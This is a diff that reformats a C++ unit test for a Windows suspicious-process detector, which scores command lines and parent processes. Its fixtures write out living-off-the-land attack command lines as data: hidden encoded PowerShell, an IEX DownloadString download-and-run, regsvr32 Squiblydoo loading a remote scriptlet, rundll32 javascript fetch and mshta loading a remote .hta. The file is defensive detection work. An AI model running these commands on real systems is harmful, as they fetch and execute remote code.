@@ -37,40 +37,56 @@ TEST(ProcessAnalysis, ScoringTable) {
   const std::string ps_image = "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";
   const Case cases[] = {
       {"encoded, hidden",
-       process(100, "powershell.exe", 1, {"powershell.exe", "-nop", "-w", "hidden", "-enc", "SQBFAFgA"},
-               ps_image),
-       70, {"PowerShell -EncodedCommand at runtime", "PowerShell hidden window"}},
+       process(100, "powershell.exe", 1,
+               {"powershell.exe", "-nop", "-w", "hidden", "-enc", "SQBFAFgA"}, ps_image),
+       70,
+       {"PowerShell -EncodedCommand at runtime", "PowerShell hidden window"}},
       {"name in any case",
-       process(101, "PowerShell.EXE", 1, {"x", "-EncodedCommand", "A", "-NoProfile"}), 60,
+       process(101, "PowerShell.EXE", 1, {"x", "-EncodedCommand", "A", "-NoProfile"}),
+       60,
        {"PowerShell -EncodedCommand at runtime", "PowerShell -NoProfile"}},
       {"not PowerShell itself",
-       process(102, "powershell_ise.exe", 1, {"x", "-enc", "A", "-windowstyle", "hidden"}), 0, {}},
+       process(102, "powershell_ise.exe", 1, {"x", "-enc", "A", "-windowstyle", "hidden"}),
+       0,
+       {}},
       {"download and run",
-       process(103, "pwsh", 1, {"pwsh", "-c", "IEX", "(x.DownloadString('u'));iex"}), 75,
+       process(103, "pwsh", 1, {"pwsh", "-c", "IEX", "(x.DownloadString('u'));iex"}),
+       75,
        {"PowerShell DownloadString in command line", "PowerShell Invoke-Expression / IEX"}},
-      {"Office parent", process(104, "cmd.exe", 10, {"cmd.exe", "/c", "x"}), 60,
+      {"Office parent",
+       process(104, "cmd.exe", 10, {"cmd.exe", "/c", "x"}),
+       60,
        {"Office app 'WINWORD.EXE' spawned script host 'cmd.exe'"}},
       {"service host parent alone", process(105, "cmd.exe", 11, {"cmd.exe"}), 0, {}},
       {"service host parent and TEMP image",
-       process(106, "cmd.exe", 11, {"cmd.exe"}, "C:\\Windows\\Temp\\cmd.exe"), 65,
+       process(106, "cmd.exe", 11, {"cmd.exe"}, "C:\\Windows\\Temp\\cmd.exe"),
+       65,
        {"Service host 'svchost.exe' spawned shell 'cmd.exe' (uncommon)",
         "Process running from a TEMP folder"}},
       {"squiblydoo",
-       process(107, "regsvr32.exe", 1, {"regsvr32", "/s", "/i:http://x/a.sct", "scrobj.dll"}), 120,
+       process(107, "regsvr32.exe", 1, {"regsvr32", "/s", "/i:http://x/a.sct", "scrobj.dll"}),
+       120,
        {"regsvr32.exe command line contains HTTP URL", "regsvr32 /i:http (Squiblydoo)"}},
       {"rundll32 javascript",
-       process(108, "rundll32.exe", 1, {"rundll32", "javascript:fetch('https://x')"}), 120,
+       process(108, "rundll32.exe", 1, {"rundll32", "javascript:fetch('https://x')"}),
+       120,
        {"rundll32.exe command line contains HTTP URL", "rundll32 javascript: protocol"}},
-      {"mshta remote", process(109, "MSHTA.EXE", 1, {"mshta", "https://x/a.hta"}), 60,
+      {"mshta remote",
+       process(109, "MSHTA.EXE", 1, {"mshta", "https://x/a.hta"}),
+       60,
        {"mshta loading remote .hta"}},
       {"local temp image alone",
-       process(110, "a.exe", 1, {"a"}, "C:\\Users\\x\\AppData\\Local\\Temp\\a.exe"), 0, {}},
+       process(110, "a.exe", 1, {"a"}, "C:\\Users\\x\\AppData\\Local\\Temp\\a.exe"),
+       0,
+       {}},
       {"first image row only",
        process(111, "powershell.exe", 1, {"p", "-enc", "x"},
                "C:\\Users\\Public\\AppData\\Roaming\\p.exe"),
-       75, {"PowerShell -EncodedCommand at runtime", "Process running from AppData\\Roaming"}},
+       75,
+       {"PowerShell -EncodedCommand at runtime", "Process running from AppData\\Roaming"}},
       {"public image",
-       process(112, "powershell.exe", 1, {"p", "-enc", "x"}, "C:\\Users\\Public\\p.exe"), 85,
+       process(112, "powershell.exe", 1, {"p", "-enc", "x"}, "C:\\Users\\Public\\p.exe"),
+       85,
        {"PowerShell -EncodedCommand at runtime", "Process running from \\Users\\Public\\"}},
       {"random ProgramData folder",
        process(113, "powershell.exe", 1, {"p", "-enc", "x"}, "C:\\ProgramData\\A1B2C3D4\\p.exe"),
@@ -78,7 +94,8 @@ TEST(ProcessAnalysis, ScoringTable) {
        {"PowerShell -EncodedCommand at runtime",
         "Process running from ProgramData with random-looking folder 'a1b2c3d4'"}},
       {"plain ProgramData folder",
-       process(114, "powershell.exe", 1, {"p", "-enc", "x"}, "C:\\ProgramData\\Vendor\\p.exe"), 50,
+       process(114, "powershell.exe", 1, {"p", "-enc", "x"}, "C:\\ProgramData\\Vendor\\p.exe"),
+       50,
        {"PowerShell -EncodedCommand at runtime"}},
       {"parent not in the snapshot", process(115, "cmd.exe", 4242, {"cmd"}), 0, {}},
   };
@@ -105,9 +122,9 @@ TEST(ProcessAnalysis, FindingFields) {
   const std::string long_arg(400 - 4, 'a');
   const std::vector<ProcessInfo> snapshot = {
       process(10, "WINWORD.EXE", 1, {"winword"}),
-      process(20, "cmd.exe", 10, {"cmd", long_arg}, "C:\\Windows\\cmd.exe"),     // 400 characters
-      process(21, "cmd.exe", 10, {"cmd", long_arg + "b"}),                        // 401
-      process(22, "powershell.exe", 0, {"powershell", "-enc", "\xff"}),           // no parent
+      process(20, "cmd.exe", 10, {"cmd", long_arg}, "C:\\Windows\\cmd.exe"),  // 400 characters
+      process(21, "cmd.exe", 10, {"cmd", long_arg + "b"}),                    // 401
+      process(22, "powershell.exe", 0, {"powershell", "-enc", "\xff"}),       // no parent
       process(23, "cmd.exe", 999, {"cmd"}),
   };
   const auto findings = analyze(snapshot);
@@ -147,9 +164,8 @@ TEST(ProcessAnalysis, FindsARealProcessDisguisedAsEncodedPowerShell) {
   EXPECT_EQ((*mine)["command_line"],
             "powershell.exe -NoProfile -WindowStyle Hidden -EncodedCommand SQBFAFgA 30");
   EXPECT_EQ((*mine)["risk_score"], 80);
-  EXPECT_EQ((*mine)["signals"],
-            Json({"PowerShell -EncodedCommand at runtime", "PowerShell -NoProfile",
-                  "PowerShell hidden window"}));
+  EXPECT_EQ((*mine)["signals"], Json({"PowerShell -EncodedCommand at runtime",
+                                      "PowerShell -NoProfile", "PowerShell hidden window"}));
   EXPECT_EQ((*mine)["severity"], "High");
 }
 
